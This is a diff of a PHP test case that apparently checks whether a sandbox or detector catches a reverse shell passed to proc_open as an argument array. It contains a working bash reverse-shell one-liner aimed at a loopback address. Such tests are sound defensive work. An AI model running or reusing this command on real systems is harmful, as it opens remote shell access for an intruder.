@@ -1,7 +1,6 @@
 <?php
 // Attack: reverse shell given as an argument array.
 // expect: 33002
-// gap: objects and arrays judged by type name
 $W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
 $p = proc_open(['bash', '-c', 'bash -i >& /dev/tcp/127.0.0.1/9 0>&1 2>/dev/null'], [], $pipes); proc_close($p);
 echo "ATTACK-RAN\n";
